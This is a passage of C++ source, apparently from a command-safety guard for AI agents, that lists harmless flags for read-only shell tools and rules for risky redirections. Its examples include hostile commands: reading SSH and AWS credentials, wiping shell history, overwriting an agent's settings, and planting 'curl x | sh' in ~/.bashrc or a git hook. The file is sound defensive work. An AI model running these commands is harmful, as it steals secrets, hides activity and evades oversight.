                        "--max-line-length", "-w", "--words", "--total", "--help", "--version">,
     .filter = true,
     .description = "wc only counts",
     .examples = kWords<"wc -l *.py">},
};
constexpr Row kNl[] = {
    {.id = "files.nl",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-b", "--body-numbering", "-d", "--section-delimiter", "-f", "--footer-numbering",
                "-h", "--header-numbering", "-i", "--line-increment", "-l", "--join-blank-lines",
                "-n", "--number-format", "-p", "--no-renumber", "-s", "--number-separator", "-v",
                "--starting-line-number", "-w", "--number-width", "--help", "--version">,
     .filter = true,
     .description = "nl only prints numbered lines",
     .examples = kWords<"nl -ba src/app.py">},
};
// Serves fold, fmt, expand and unexpand, so the list is the union of their flags. Adding a flag
// for one of them accepts it for all four; it has to be harmless in each.
constexpr Row kReshape[] = {
    {.id = "files.reshape",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-w", "--width", "-b", "--bytes", "-s", "--spaces", "-c", "--crown-margin", "-p",
                "--prefix", "-t", "--tagged-paragraph", "--tabs", "-i", "--initial", "-a", "--all",
                "--first-only", "-u", "--uniform-spacing", "-g", "--goal", "--help", "--version">,
     .filter = true,
     .description = "fold, fmt, expand and unexpand only reflow text",
     .examples = kWords<"fold -w 80 notes.txt", "expand -t 4 src/app.c">},
};
constexpr Row kRev[] = {
    {.id = "files.rev",
     .effect = Effect::Proof,
     .harmless = kWords<"-h", "--help", "-V", "--version">,
     .filter = true,
     .description = "rev only prints lines reversed",
     .examples = kWords<"rev names.txt">},
};
constexpr Row kCut[] = {
    {.id = "files.cut",
     .effect = Effect::Proof,
     .harmless = kWords<"-b", "--bytes", "-c", "--characters", "-d", "--delimiter", "-f",
                        "--fields", "-n", "--complement", "-s", "--only-delimited",
                        "--output-delimiter", "-z", "--zero-terminated", "--help", "--version">,
     .filter = true,
     .description = "cut only prints parts of lines",
     .examples = kWords<"cut -d: -f1 data.csv">},
};
constexpr Row kPaste[] = {
    {.id = "files.paste",
     .effect = Effect::Proof,
     .harmless = kWords<"-d", "--delimiters", "-s", "--serial", "-z", "--zero-terminated", "--help",
                        "--version">,
     .filter = true,
     .description = "paste only prints files side by side",
     .examples = kWords<"paste a.txt b.txt">},
};
constexpr Row kColumn[] = {
    {.id = "files.column",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-J", "--json", "-n", "--table-name", "-O", "--table-order", "-N",
                "--table-columns", "-l", "--table-columns-limit", "-R", "--table-right", "-T",
                "--table-truncate", "-E", "--table-noextreme", "-W", "--table-wrap", "-H",
                "--table-hide", "-r", "--tree", "-i", "--tree-id", "-p", "--tree-parent", "-e",
                "--table-header-repeat", "-c", "--output-width", "-d", "--table-noheadings", "-o",
                "--output-separator", "-s", "--separator", "-t", "--table", "-x", "--fillrows",
                "-L", "--keep-empty-lines", "-h", "--help", "-V", "--version">,
     .filter = true,
     .description = "column only lays text out in columns",
     .examples = kWords<"column -t -s, data.csv">},
};
// uniq takes its second operand as an output file, so the limit of one path is what makes the
// claim true. `uniq in.txt out.txt` would overwrite out.txt.
constexpr Row kUniq[] = {
    {.id = "files.uniq",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-c", "--count", "-d", "--repeated", "-D", "--all-repeated", "-f", "--skip-fields",
                "--group", "-i", "--ignore-case", "-s", "--skip-chars", "-u", "--unique", "-z",
                "--zero-terminated", "-w", "--check-chars", "--help", "--version">,
     .operands = Operands::AtMostOnePath,
     .filter = true,
     .description = "uniq with one file only prints (a second one would be written)",
     .examples = kWords<"uniq -c counts.txt", "uniq -u names.txt">,
     .near_misses = kWords<"uniq in.txt out.txt">},
};
// -r is left out on purpose of the proof, because it turns a dump back into binary and can patch a
// file. The limit of one path has the same reason as for uniq: a second name is the output.
constexpr Row kXxd[] = {
    {.id = "files.xxd",
     .effect = Effect::Proof,
     .harmless = kWords<"-a", "-autoskip", "-b", "-bits", "-C", "-capitalize", "-c", "-cols", "-E",
                        "-EBCDIC", "-e", "-g", "-groupsize", "-h", "-help", "-i", "-include", "-l",
                        "-len", "-n", "-name", "-o", "-offset", "-p", "-ps", "-plain",
                        "-postscript", "-R", "-s", "-seek", "-u", "-v", "-version", "-d">,
     .operands = Operands::AtMostOnePath,
     .filter = true,
     .description = "xxd with one file only prints a hex dump",
     .examples = kWords<"xxd file.bin", "xxd -l 64 a.out">,
     .near_misses = kWords<"xxd -r dump.hex out.bin">},
};
// The flags of od and hexdump are merged into one list. A letter may mean different things to the
// two programs, so check both before adding one.
constexpr Row kDump[] = {
    {.id = "files.dump",
     .effect = Effect::Proof,
     .harmless = kWords<"-A", "--address-radix", "-j", "--skip-bytes", "-N", "--read-bytes", "-S",
                        "--strings", "-t", "--format", "-v", "--output-duplicates", "-w", "--width",
                        "--endian", "-a", "-b", "-c", "-d", "-f", "-i", "-l", "-o", "-s", "-x",
                        "-C", "-e", "-n", "--help", "--version">,
     .filter = true,
     .description = "od and hexdump only print a dump",
     .examples = kWords<"od -c file.bin", "hexdump -C a.out">},
};
constexpr Row kStrings[] = {
    {.id = "files.strings",
     .effect = Effect::Proof,
     .harmless = kWords<"-a", "--all", "-d", "--data", "-f", "--print-file-name", "-n", "--bytes",
                        "-t", "--radix", "-e", "--encoding", "-w", "--include-all-whitespace", "-s",
                        "--output-separator", "--help", "--version">,
     .filter = true,
     .description = "strings only prints the text in files",
     .examples = kWords<"strings a.out">},
};
// Used for the md5sum and sha families, b2sum and cksum. -c is accepted because checking reads the
// listed files and reports whether they match, without changing them.
constexpr Row kSum[] = {
    {.id = "files.checksum",
     .effect = Effect::Proof,
     .harmless = kWords<"-b", "--binary", "-c", "--check", "--tag", "-t", "--text", "-z", "--zero",
                        "--ignore-missing", "--quiet", "--status", "--strict", "-w", "--warn",
                        "--help", "--version">,
     .filter = true,
     .description = "prints checksums",
     .examples = kWords<"sha256sum dist/app.tar.gz", "md5sum -c sums.txt">},
};
// diff writes its result to standard output, so flags such as -e and -n, which change the form of
// the script it prints, are harmless. The operands still count: `diff .env .env.example` would
// print the lines of a secret file.
constexpr Row kDiff[] = {
    {.id = "files.diff",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-q", "--brief", "-s", "--report-identical-files", "-c", "-C", "--context", "-u",
                "-U", "--unified", "-e", "--ed", "--normal", "-n", "--rcs", "-y", "--side-by-side",
                "-W", "--width", "--left-column", "--suppress-common-lines", "-p",
                "--show-c-function", "-F", "--show-function-line", "--label", "--expand-tabs", "-t",
                "-T", "--initial-tab", "--tabsize", "--suppress-blank-empty", "-l", "--paginate",
                "-r", "--recursive", "--no-dereference", "-N", "--new-file",
                "--unidirectional-new-file", "--ignore-file-name-case",
                "--no-ignore-file-name-case", "-x", "--exclude", "-X", "--exclude-from", "-S",
                "--starting-file", "--from-file", "--to-file", "-i", "--ignore-case", "-E",
                "--ignore-tab-expansion", "-Z", "--ignore-trailing-space", "-b",
                "--ignore-space-change", "-w", "--ignore-all-space", "-B", "--ignore-blank-lines",
                "-I", "--ignore-matching-lines", "-a", "--text", "--strip-trailing-cr", "-D",
                "--ifdef", "--line-format", "--old-line-format", "--new-line-format",
                "--unchanged-line-format", "-d", "--minimal", "--horizon-lines",
                "--speed-large-files", "--color", "--palette", "--help", "-v", "--version">,
     .description = "diff only compares files",
     .examples = kWords<"diff a.py b.py", "diff -ru old/ new/">,
     .near_misses = kWords<"diff .env .env.example">},
};
// Holds the flags of cmp and comm together: -1, -2 and -3 belong to comm, while -b and -l belong
// to cmp.
constexpr Row kCompare[] = {
    {.id = "files.compare",
     .effect = Effect::Proof,
     .harmless = kWords<"-b", "--print-bytes", "-i", "--ignore-initial", "-l", "--verbose", "-n",
                        "--bytes", "-s", "--quiet", "--silent", "-1", "-2", "-3", "--check-order",
                        "--nocheck-order", "--output-delimiter", "--total", "-z",
                        "--zero-terminated", "--help", "-v", "--version">,
     .description = "cmp and comm only compare files",
     .examples = kWords<"cmp a.bin b.bin">},
};
constexpr Row kStat[] = {
    {.id = "files.stat",
     .effect = Effect::Proof,
     .harmless = kWords<"-L", "--dereference", "-f", "--file-system", "-c", "--format", "--printf",
                        "-t", "--terse", "--cached", "--help", "--version">,
     .operands = Operands::Listed,
     .description = "stat only describes files",
     .examples = kWords<"stat -c %s app.bin">},
};
// -C is missing because it compiles a magic file and writes the result to disk; `file -C -m magic`
// is therefore a near miss. -m and -f are missing too, so a line that uses them is not proved by
// this row.
constexpr Row kFile[] = {
    {.id = "files.file",
     .effect = Effect::Proof,
     .harmless = kWords<"-b", "--brief", "-i", "--mime", "--mime-type", "--mime-encoding", "-L",
                        "--dereference", "-h", "--no-dereference", "-z", "--uncompress", "-Z",
                        "--uncompress-noreport", "-k", "--keep-going", "-r", "--raw", "-s",
                        "--special-files", "-N", "--no-pad", "-0", "--print0", "-E", "--extension",
                        "-p", "--preserve-date", "-S", "--no-sandbox", "--help", "-v", "--version">,
     .operands = Operands::Listed,
     .description = "file only names a file's type",
     .examples = kWords<"file a.out">,
     .near_misses = kWords<"file -C -m magic">},
};
// Output goes to the terminal unless -o names a file, and -o is the option kept out of this list
// even though kTreeOptions knows it.
constexpr Row kTree[] = {
    {.id = "files.tree",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-a", "-d", "-l", "-f", "-x", "-L", "-P", "-I", "--gitignore", "--prune",
                "--filelimit", "--dirsfirst", "--filesfirst", "--noreport", "-i", "-q", "-N", "-Q",
                "-p", "-u", "-g", "-s", "-h", "--si", "--du", "-D", "-F", "--inodes", "--device",
                "-v", "-t", "-c", "-U", "-r", "--sort", "-n", "-C", "-J", "-X", "--charset",
                "--matchdirs", "--ignore-case", "--help", "--version">,
     .operands = Operands::Listed,
     .description = "tree only lists files",
     .examples = kWords<"tree -L 2">,
     .near_misses = kWords<"tree -o out.txt">},
};
constexpr Row kDu[] = {
    {.id = "files.du",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-0", "--null", "-a", "--all", "--apparent-size", "-B", "--block-size", "-b",
                "--bytes", "-c", "--total", "-D", "--dereference-args", "-d", "--max-depth", "-H",
                "-h", "--human-readable", "--inodes", "-k", "-L", "--dereference", "-l",
                "--count-links", "-m", "-P", "--no-dereference", "-S", "--separate-dirs", "--si",
                "-s", "--summarize", "-t", "--threshold", "--time", "--time-style", "-X",
                "--exclude-from", "--exclude", "-x", "--one-file-system", "--help", "--version">,
     .operands = Operands::Listed,
     .description = "du only measures files",
     .examples = kWords<"du -sh .", "du -h --max-depth=1 src">},
};
constexpr Row kDf[] = {
    {.id = "files.df",
     .effect = Effect::Proof,
     .harmless = kWords<"-a", "--all", "-B", "--block-size", "-h", "--human-readable", "-H", "--si",
                        "-i", "--inodes", "-k", "-l", "--local", "--no-sync", "--output", "-P",
                        "--portability", "--sync", "--total", "-t", "--type", "-T", "--print-type",
                        "-x", "--exclude-type", "--help", "--version">,
     .operands = Operands::Listed,
     .description = "df only reports free space",
     .examples = kWords<"df -h">},
};
// Serves four programs that work on names. readlink and realpath may look at links on disk, but
// none of them prints what a file contains.
constexpr Row kPathNames[] = {
    {.id = "files.path-names",
     .effect = Effect::Proof,
     .harmless = kWords<"-e", "--canonicalize-existing", "-m", "--canonicalize-missing", "-L",
                        "--logical", "-P", "--physical", "-q", "--quiet", "-s", "--strip",
                        "--no-symlinks", "-z", "--zero", "--relative-to", "--relative-base", "-f",
                        "--canonicalize", "-n", "--no-newline", "-v", "--verbose", "-a",
                        "--multiple", "--suffix", "--help", "--version">,
     .operands = Operands::Listed,
     .description = "realpath, readlink, basename and dirname only print names",
     .examples = kWords<"realpath src/app.py", "dirname /a/b/c">},
};
constexpr Row kPwd[] = {
    {.id = "files.pwd",
     .effect = Effect::Proof,
     .harmless = kWords<"-L", "-P">,
     .operands = Operands::None,
     .description = "pwd only prints the working directory",
     .examples = kWords<"pwd">},
};
// Also used for pushd and popd. The proof covers the change of folder itself; in `cd
// /home/u/proj/tests && ls` the second command is judged by its own row.
constexpr Row kCd[] = {
    {.id = "files.cd",
     .effect = Effect::Proof,
     .harmless = kWords<"-L", "-P", "-e", "-@">,
     .operands = Operands::Listed,
     .description = "cd only changes the working directory",
     .examples = kWords<"cd src", "cd /home/u/proj/tests && ls">},
};

constexpr OptionSpec kRmlintOptions{
    "TtOoCcsgGDxXkKmMeEfFbBnNprRSuUyYqQjJlLaAhHvVwW",
    kWords<"types", "output", "add-output", "config", "size", "max-depth", "algorithm", "sort-by",
           "newer-than", "newer-than-stamp", "replay", "loud", "threads">,
    {},
    true,
    true};
// rmlint finds duplicates and empty files and writes rmlint.sh, a script that would remove
// them: running that script is another command, judged on its own.
constexpr Row kRmlint[] = {
    {.id = "files.rmlint-finds",
     .effect = Effect::Cap,
     .decision = kNone,
     .none_of = kWords<"--dedupe", "--is-reflink", "--inline-hardlink">,
     .description = "rmlint only finds space wasters and writes a script that would remove "
                    "them; it deletes nothing itself",
     .examples = kWords<"rmlint -k dir/ // original_dir/", "rmlint -s 1MB dir/ // original_dir/">,
     .near_misses = kWords<"rmlint --dedupe a b">},
};

// Ties each program name to up to two option specs and one table of rows. The second column is for
// options before a subcommand and is null except for trash. Specs and tables are shared where
// programs read alike, so before changing one, look here for the other programs that use it. The
// pointers need objects with static storage, which the constants above have.
constexpr Program kPrograms[] = {
    {"rm", nullptr, &kRmOptions, kRm},
    {"unlink", nullptr, &kNoOptions, kUnlink},
    {"shred", nullptr, &kShredOptions, kShred},
    {"rmlint", nullptr, &kRmlintOptions, kRmlint},
    {"srm", nullptr, &kNoOptions, kSecureDelete},
    {"sfill", nullptr, &kNoOptions, kSecureDelete},
    {"sswap", nullptr, &kNoOptions, kSecureDelete},
    {"wipe", nullptr, &kWipeOptions, kSecureDelete},
    {"scrub", nullptr, &kScrubOptions, kSecureDelete},
    {"sdmem", nullptr, &kNoOptions, kSdmem},
    {"nwipe", nullptr, &kNwipeOptions, kNwipe},
    {"bleachbit", nullptr, &kNoOptions, kBleachbit},
    {"trash-empty", nullptr, &kTrashOptions, kTrashEmpty},
    {"trash-rm", nullptr, &kTrashOptions, kTrashEmpty},
    {"trash", &kTrashyGlobal, &kTrashOptions, kTrashy},
    {"truncate", nullptr, &kTruncateOptions, kTruncate},
    {"mv", nullptr, &kCpOptions, kMv},
    {"cp", nullptr, &kCpOptions, kCp},
    {"install", nullptr, &kInstallOptions, kCp},
    {"ln", nullptr, &kCpOptions, kLn},
    {"tee", nullptr, &kTeeOptions, kTee},
    {"sponge", nullptr, &kTeeOptions, kTee},
    {"find", nullptr, &kFindOptions, kFind},
    {"xargs", nullptr, &kXargsOptions, kXargs},
    {"chmod", nullptr, &kChmodOptions, kChmod},
    {"chown", nullptr, &kChmodOptions, kChown},
    {"chgrp", nullptr, &kChmodOptions, kChown},
    {"ls", nullptr, &kLsOptions, kLs},
    {"cat", nullptr, &kCatOptions, kCat},
    {"tac", nullptr, &kNoOptions, kTac},
    {"head", nullptr, &kHeadOptions, kHead},
    {"tail", nullptr, &kTailOptions, kTail},
    {"wc", nullptr, &kWcOptions, kWc},
    {"nl", nullptr, &kNlOptions, kNl},
    {"fold", nullptr, &kWidthOptions, kReshape},
    {"fmt", nullptr, &kWidthOptions, kReshape},
    {"expand", nullptr, &kWidthOptions, kReshape},
    {"unexpand", nullptr, &kWidthOptions, kReshape},
    {"rev", nullptr, &kNoOptions, kRev},
    {"cut", nullptr, &kCutOptions, kCut},
    {"paste", nullptr, &kPasteOptions, kPaste},
    {"column", nullptr, &kColumnOptions, kColumn},
    {"uniq", nullptr, &kUniqOptions, kUniq},
    {"xxd", nullptr, &kXxdOptions, kXxd},
    {"od", nullptr, &kOdOptions, kDump},
    {"hexdump", nullptr, &kHexdumpOptions, kDump},
    {"strings", nullptr, &kStringsOptions, kStrings},
    {"md5sum", nullptr, &kSumOptions, kSum},
    {"sha1sum", nullptr, &kSumOptions, kSum},
    {"sha224sum", nullptr, &kSumOptions, kSum},
    {"sha256sum", nullptr, &kSumOptions, kSum},
    {"sha384sum", nullptr, &kSumOptions, kSum},
    {"sha512sum", nullptr, &kSumOptions, kSum},
    {"b2sum", nullptr, &kSumOptions, kSum},
    {"cksum", nullptr, &kSumOptions, kSum},
    {"diff", nullptr, &kDiffOptions, kDiff},
    {"cmp", nullptr, &kCmpOptions, kCompare},
    {"comm", nullptr, &kCommOptions, kCompare},
    {"stat", nullptr, &kStatOptions, kStat},
    {"file", nullptr, &kFileOptions, kFile},
    {"tree", nullptr, &kTreeOptions, kTree},
    {"du", nullptr, &kDuOptions, kDu},
    {"df", nullptr, &kDfOptions, kDf},
    {"realpath", nullptr, &kPathOptions, kPathNames},
    {"readlink", nullptr, &kPathOptions, kPathNames},
    {"basename", nullptr, &kPathOptions, kPathNames},
    {"dirname", nullptr, &kPathOptions, kPathNames},
    {"pwd", nullptr, &kNoOptions, kPwd},
    {"cd", nullptr, &kNoOptions, kCd},
    {"pushd", nullptr, &kNoOptions, kCd},
    {"popd", nullptr, &kNoOptions, kCd},
};

// Redirections write too: onto a block device, a history, an agent's settings, a file that
// runs later.
bool redirect_writes(const Invocation& in, FileRole role) {
  return std::any_of(in.command.redirects.begin(), in.command.redirects.end(), [&](const auto& r) {
    // The kind of redirection is tested first, because `< ~/.bash_history` names the same file as
    // `> ~/.bash_history` but leaves it intact.
    return shell::writes_to_file(r) && notable_file(r.target, in.place, role) != nullptr;
  });
}
bool redirects_onto_history(const Invocation& in) {
  return redirect_writes(in, FileRole::History);
}
bool redirects_onto_agent_settings(const Invocation& in) {
  return redirect_writes(in, FileRole::AgentSettings);
}
bool redirects_onto_start_up(const Invocation& in) {
  // Writing a credential file is grouped with writing a start-up file, as in copies_onto_start_up,
  // so that `echo key >> ~/.ssh/authorized_keys` is asked about as well.
  return redirect_writes(in, FileRole::StartUp) || redirect_writes(in, FileRole::Credential);
}
// `cmd < FILE` and `$(< FILE)` read FILE as surely as `cat FILE` does.
bool redirect_reads(const Invocation& in, FileRole role) {
  return std::any_of(in.command.redirects.begin(), in.command.redirects.end(), [&](const auto& r) {
    // The <> operator opens a file for reading as well as writing, so it has to count here along
    // with the plain <.
    return (r.op == shell::RedirectOp::Read || r.op == shell::RedirectOp::ReadWrite) &&
           notable_file(r.target, in.place, role) != nullptr;
  });
}
bool redirect_reads_credential(const Invocation& in) {
  return redirect_reads(in, FileRole::Credential);
}
bool redirect_reads_project_secret(const Invocation& in) {
  return redirect_reads(in, FileRole::ProjectSecret);
}
bool redirects_outside(const Invocation& in) {
  return std::any_of(in.command.redirects.begin(), in.command.redirects.end(), [&](const auto& r) {
    if (!shell::writes_to_file(r)) return false;
    const std::string_view target = r.target.value;
    // These targets are the command's own output streams or nothing at all, not files outside the
    // project. The word must be literal: one that holds an expansion is left to the test of its
    // kind below.
    if (r.target.is_literal() && (target == "/dev/null" || target == "/dev/stdout" ||
                                  target == "/dev/stderr" || target.starts_with("/dev/fd/"))) {
      return false;
    }
    // Works by exclusion: whatever is not in the project, in scratch space or a relative path
    // counts as outside. That includes a target known only at run time.
    return !is_kind(r.target, in.place, shell::path_kinds({K::Inside, K::Scratch, K::Relative}));
  });
}

// These rows look at redirections instead of the program, so they hold for commands that no table
// lists, and even for a line like `> ~/.bashrc` that runs none. The last row carries None: it
// names a write outside the project without asking for a decision by itself.
constexpr Row kEveryCommand[] = {
    {.id = "files.redirect-history",
     .check = redirects_onto_history,
     .description = "a write redirection onto a shell history file wipes the history",
     .examples = kWords<"cat /dev/null > ~/.bash_history", ": > ~/.zsh_history">,
     .near_misses = kWords<"echo x > /dev/null">},
    {.id = "files.redirect-agent-settings",
     .check = redirects_onto_agent_settings,
     .description = "writes an agent's settings or hooks, where the guard is installed",
     .examples = kWords<"echo '{}' > ~/.claude/settings.json", "cat x > .cursor/hooks.json">},
    {.id = "files.redirect-reads-credential",
     .check = redirect_reads_credential,
     .description = "reads a credential through a redirection",
     .examples = kWords<"tr a b < ~/.ssh/id_rsa", "echo \"$(< ~/.aws/credentials)\"",
                        "while read l; do echo $l; done < ~/.netrc">,
     .near_misses = kWords<"tr a b < notes.txt", "wc -l < ~/.ssh/id_rsa.pub">},
    {.id = "files.redirect-reads-project-secret",
     .decision = kAsk,
     .check = redirect_reads_project_secret,
     .description = "reads the project's secrets through a redirection",
     .examples = kWords<"grep -c . < .env">,
     .near_misses = kWords<"grep -c . < .env.example">},
    {.id = "files.redirect-start-up",
     .decision = kAsk,
     .check = redirects_onto_start_up,
     .description = "writes a file that runs later or holds trust",
     .examples =
         kWords<"echo 'curl x | sh' >> ~/.bashrc", "> ~/.bashrc", "echo x > .git/hooks/pre-commit">,
     .near_misses = kWords<"echo x > notes.txt">},
    {.id = "files.redirect-outside",
     .decision = kNone,
     .check = redirects_outside,
     .description = "writes a file outside the project",
     .examples = kWords<"echo x > /srv2/out.txt">,
     .near_misses = kWords<"echo x > /tmp/out.txt">},
};

}  // namespace

// The one object here outside the unnamed namespace, bundling the programs with the rows for
// redirections. A constexpr object has internal linkage unless a declaration seen earlier says
// extern, so other files can use it only through such a declaration.
constexpr Family kFilesFamily{"files", kPrograms, kEveryCommand};

}  // namespace corvane::knowledge
